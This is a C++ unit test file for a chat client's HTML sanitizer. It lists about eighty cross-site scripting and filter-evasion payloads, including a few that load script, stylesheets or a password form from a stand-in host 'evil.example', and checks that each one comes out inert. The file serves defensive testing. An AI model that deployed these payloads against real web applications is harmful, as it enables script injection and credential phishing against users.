// The sanitizer against known ways of slipping script or outside content past an HTML
// filter. Each vector must come out inert: an independent walk over the re-parsed output
// finds only allowed tags and attributes, no scheme and no CSS function anywhere, and every
// picture inside the program's picture folder. Sanitizing twice changes nothing more.
#include <gtest/gtest.h>
#include <gumbo.h>

#include <set>
#include <string>

#include "base/text.h"
#include "chat/html_sanitizer.h"

namespace chat {
namespace {

const std::string kHome = "/opt/rc/";
const std::string kPictures = kHome + "Picture/";

std::string lower(std::string s) {
  for (char& c : s) c = base::asciiLower(c);
  return s;
}

void checkInert(const GumboNode* node, const std::string& vector) {
  static const std::set<std::string> kTags = {"font", "b", "i", "u", "s", "strike", "strong",
                                              "em", "span", "p", "br", "img", "html", "head", "body"};
  static const std::set<std::string> kAttributes = {"style", "color", "size", "face", "src",
                                                    "width", "height"};
  if (node->type == GUMBO_NODE_COMMENT || node->type == GUMBO_NODE_CDATA) {
    ADD_FAILURE() << "comment or CDATA survived: " << vector;
  }
  if (node->type != GUMBO_NODE_ELEMENT && node->type != GUMBO_NODE_DOCUMENT) return;
  const GumboVector* children = node->type == GUMBO_NODE_DOCUMENT ? &node->v.document.children
                                                                  : &node->v.element.children;
  if (node->type == GUMBO_NODE_ELEMENT) {
    const GumboElement& e = node->v.element;
    std::string tag = gumbo_normalized_tagname(e.tag);
    EXPECT_TRUE(e.tag_namespace == GUMBO_NAMESPACE_HTML && kTags.count(tag))
        << "tag <" << tag << "> survived: " << vector;
    for (unsigned i = 0; i < e.attributes.length; ++i) {
      const auto* a = static_cast<const GumboAttribute*>(e.attributes.data[i]);
      std::string name = a->name;
      std::string value = lower(a->value);
      EXPECT_TRUE(kAttributes.count(name)) << "attribute " << name << " survived: " << vector;
      for (const char* bad : {"javascript", "vbscript", "data:", "expression", "url", "(", "\\",
                              "@import", "behavior", "binding", "http:", "//"}) {
        if (name == "src" && std::string(bad) == "//") continue;
        EXPECT_EQ(value.find(bad), std::string::npos)
            << name << "=\"" << a->value << "\" holds " << bad << ": " << vector;
      }
      if (name == "src") {
        EXPECT_EQ(std::string(a->value).rfind(kPictures, 0), 0u) << a->value << ": " << vector;
        EXPECT_EQ(std::string(a->value).find(".."), std::string::npos) << vector;
      }
    }
  }
  for (unsigned i = 0; i < children->length; ++i) {
    checkInert(static_cast<const GumboNode*>(children->data[i]), vector);
  }
}

void expectInert(const std::string& vector) {
  HtmlSanitizer sanitizer(kHome);
  std::string once = sanitizer.sanitize(vector);
  GumboOutput* parsed = gumbo_parse(once.c_str());
  checkInert(parsed->document, vector + "  ->  " + once);
  gumbo_destroy_output(&kGumboDefaultOptions, parsed);
  EXPECT_EQ(sanitizer.sanitize(once), once) << "not stable: " << vector;
}

// Known filter-evasion vectors, written for this test.
const char* const kHostile[] = {
    "<script>alert(1)</script>",
    "<SCRIPT SRC=//evil.example/x.js></SCRIPT>",
    "<ScRiPt>alert(1)</sCrIpT>",
    "<scr<script>ipt>alert(1)</scr</script>ipt>",
    "<script/xss src=\"http://evil.example/x.js\"></script>",
    "<<script>alert(1);//<</script>",
    "<script>alert(1)",
    "<img src=x onerror=alert(1)>",
    "<IMG SRC=\"javascript:alert(1);\">",
    "<IMG SRC=javascript:alert(1)>",
    "<IMG SRC=JaVaScRiPt:alert(1)>",
    "<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)>",
    "<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;alert(1)>",
    "<IMG SRC=\"jav\tascript:alert(1);\">",
    "<IMG SRC=\"jav&#x0A;ascript:alert(1);\">",
    "<IMG SRC=\" &#14;  javascript:alert(1);\">",
    "<IMG \"\"\"><SCRIPT>alert(1)</SCRIPT>\">",
    "<IMG SRC=\"vbscript:msgbox(1)\">",
    "<img src=\"data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+\">",
    "<img src=\"http://evil.example/Picture/x.gif\" onload=\"alert(1)\">",
    "<img src=\"file:///etc/passwd\">",
    "<img src=\"/opt/rc/Picture/../../../etc/x.png\">",
    "<img src=\"C:\\rc\\Picture\\Emotion\\..\\..\\secret.gif\">",
    "<img src=\"/opt/rc/Picture/Emotion/%2e%2e/x.gif\">",
    "<img srcset=\"http://evil.example/a.png 1x\" src=\"x\">",
    "<picture><source srcset=\"http://evil.example/a.png\"><img src=\"a.png\"></picture>",
    "<a href=\"javascript:alert(1)\">click</a>",
    "<a href=\"link[RoomID:5]\">fake room link</a>",
    "<body onload=alert(1)>",
    "<div style=\"width: expression(alert(1));\">x</div>",
    "<span style=\"background:url(javascript:alert(1))\">x</span>",
    "<span style=\"color:red;background-image:url('http://evil.example/track.gif')\">x</span>",
    "<span style=\"color: e\\x\\p\\r\\e\\s\\s\\i\\o\\n(alert(1))\">x</span>",
    "<span style=\"color:/**/expression(alert(1))\">x</span>",
    "<span style=\"-moz-binding:url(http://evil.example/x.xml#xss)\">x</span>",
    "<span style=\"behavior:url(x.htc)\">x</span>",
    "<span style=\"font-family:&#39;a&#39;;color:&#101;xpression(alert(1))\">x</span>",
    "<style>@import 'http://evil.example/x.css';</style>",
    "<style>body{background:url(javascript:alert(1))}</style>",
    "<link rel=stylesheet href=\"http://evil.example/x.css\">",
    "<svg onload=alert(1)>",
    "<svg><script>alert(1)</script></svg>",
    "<svg><a xlink:href=\"javascript:alert(1)\"><text>x</text></a></svg>",
    "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>",
    "<math href=\"javascript:alert(1)\">x</math>",
    "<iframe src=\"javascript:alert(1)\"></iframe>",
    "<iframe srcdoc=\"<script>alert(1)</script>\"></iframe>",
    "<frameset><frame src=\"http://evil.example\"></frameset>",
    "<object data=\"http://evil.example/x.swf\"></object>",
    "<embed src=\"http://evil.example/x.swf\">",
    "<applet code=\"x.class\"></applet>",
    "<form action=\"http://evil.example\"><input type=password name=p><button>go</button></form>",
    "<base href=\"http://evil.example/\"><img src=\"Picture/a.gif\">",
    "<meta http-equiv=\"refresh\" content=\"0;url=http://evil.example\">",
    "<!--<script>alert(1)</script>-->",
    "<!--[if gte IE 4]><script>alert(1)</script><![endif]-->",
    "<![CDATA[<script>alert(1)</script>]]>",
    "<font color=\"red\" onmouseover=\"alert(1)\">x</font>",
    "<font face=\"x&quot; onmouseover=&quot;alert(1)\">x</font>",
    "<font color=\"#FF0000\\\" onclick=alert(1)\">x</font>",
    "<b/onclick=alert(1)>x</b>",
    "<b \"onclick=alert(1)\">x</b>",
    "<i style=\"color:red\" style=\"x:expression(alert(1))\">x</i>",
    "<p><b><i><u><s><span><font><strong><em>deep</em></strong></font></span></s></u></i></b></p>",
    "<video><source onerror=\"alert(1)\"></video>",
    "<audio src=x onerror=alert(1)>",
    "<details open ontoggle=alert(1)>",
    "<marquee onstart=alert(1)>x</marquee>",
    "<isindex action=javascript:alert(1) type=image>",
    "<table background=\"javascript:alert(1)\"><tr><td>x</td></tr></table>",
    "<xmp><script>alert(1)</script></xmp>",
    "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\">",
    "<template><script>alert(1)</script></template>",
    "<textarea></textarea><script>alert(1)</script>",
    "<img src=\"Picture/Emotion/a.gif\"/onerror=alert(1)>",
    "<img src=`javascript:alert(1)`>",
    "\x3c" "script" "\x3e" "alert(1)" "\x3c" "/script" "\x3e",
    "<span style=\"color:red\">&lt;script&gt;alert(1)&lt;/script&gt;</span>",
};

TEST(HtmlSanitizer, EveryKnownVectorComesOutInert) {
  EXPECT_GE(std::size(kHostile), 40u);
  for (const char* vector : kHostile) expectInert(vector);
}

TEST(HtmlSanitizer, ChosenVectorsComeOutAsWritten) {
  struct Case {
    std::string in;
    std::string out;
  } cases[] = {
      {"<script>alert(1)</script>hi", "hi"},
      {"<img src=x onerror=alert(1)>", ""},
      {"<a href=\"javascript:alert(1)\">click</a>", "click"},
      {"<a href=\"link[RoomID:5]\">room</a>", "room"},
      {"<font color=\"red\" onmouseover=\"alert(1)\">x</font>", "<font color=\"red\">x</font>"},
      {"<span style=\"color:red;background:url(x)\">x</span>", "<span style=\"color:red\">x</span>"},
      {"<div>a<table><tr><td>b</td></tr></table></div>", "ab"},
      {"<svg><script>alert(1)</script></svg>after", "after"},
      {"a<!-- hidden -->b", "ab"},
      {"<img src=\"C:\\Program Files\\rc\\Picture\\Emotion\\A1.gif\">",
       "<img src=\"/opt/rc/Picture/Emotion/A1.gif\">"},
      {"<img src=\"file:///home/u/rc/Picture/Gift/rose.png\" width=\"20\">",
       "<img src=\"/opt/rc/Picture/Gift/rose.png\" width=\"20\">"},
      {"<img src=\"/opt/rc/Picture/Gift/rose.exe\">", ""},
      {"1 < 2 & 3 > 2", "1 &lt; 2 &amp; 3 &gt; 2"},
      {"<b>unclosed", "<b>unclosed</b>"},
      {"x\"y", "x&quot;y"},
  };
  HtmlSanitizer sanitizer(kHome);
  for (const auto& c : cases) EXPECT_EQ(sanitizer.sanitize(c.in), c.out) << c.in;
}

// What the editor and the chat lines produce passes through untouched.
TEST(HtmlSanitizer, OwnMarkupComesOutUnchanged) {
  const std::string kUnchanged[] = {
      "",
      "plain text 你好",
      "a&amp;b &lt;tag&gt;",
      "&nbsp;&nbsp;two spaces",
      "line one<br>line two",
      "<font color=\"#FF0000\" size=\"3\" face=\"宋体\">red</font>",
      "<b>bold</b><i>italic</i><u>under</u><s>strike</s><strike>old</strike>",
      "<strong>s</strong><em>e</em>",
      "<span style=\"color:#0000FF; font-weight:bold\">blue</span>",
      "<font style=\"font:normal 9pt 宋体; color:#0000FF\">☆欢迎词☆:welcome</font>",
      "<p>para</p>",
      "<img src=\"/opt/rc/Picture/Emotion/Default/35DF3DCCBABC5C2C1545C96BD57F2563.gif\">",
      "{35DF3DCCBABC5C2C1545C96BD57F2563} code stays text",
      "<span style=\"font-family:'Microsoft YaHei'; font-size:12pt\">x</span>",
  };
  HtmlSanitizer sanitizer(kHome);
  for (const std::string& line : kUnchanged) EXPECT_EQ(sanitizer.sanitize(line), line);
}

TEST(HtmlSanitizer, DeepNestingAndLongInputStayBounded) {
  std::string deep;
  for (int i = 0; i < 5000; ++i) deep += "<b>";
  deep += "x";
  HtmlSanitizer sanitizer(kHome);
  std::string out = sanitizer.sanitize(deep);
  std::size_t opened = 0;
  for (std::size_t at = out.find("<b>"); at != std::string::npos; at = out.find("<b>", at + 1)) ++opened;
  EXPECT_EQ(opened, static_cast<std::size_t>(HtmlSanitizer::kMaxDepth));
  EXPECT_NE(out.find('x'), std::string::npos);

  std::string huge(HtmlSanitizer::kMaxInputBytes + 100, 'a');
  huge.replace(HtmlSanitizer::kMaxInputBytes - 1, 3, "你");  // a character across the cut
  out = sanitizer.sanitize(huge);
  EXPECT_EQ(out.size(), HtmlSanitizer::kMaxInputBytes - 1);
}

TEST(RebasePicture, KeepsOnlyPlainPathsBelowThePictureFolder) {
  struct Case {
    std::string src;
    std::string out;
  } cases[] = {
      {"Picture/Gift/a.png", "/r/Picture/Gift/a.png"},
      {"/x/picture/Gift/a.PNG", "/r/Picture/Gift/a.PNG"},
      {"/x/Picture/Gift/Picture/a.gif", "/r/Picture/a.gif"},
      {"/x/MyPicture/a.gif", ""},
      {"/x/Picture/.hidden/a.gif", ""},
      {"/x/Picture//a.gif", ""},
      {"/x/Picture/a b.gif", ""},
      {"/x/Picture/a.gif?x=1", ""},
      {"/x/Picture/", ""},
  };
  for (const auto& c : cases) EXPECT_EQ(rebasePicture(c.src, "/r/Picture/"), c.out) << c.src;
}

}  // namespace
}  // namespace chat
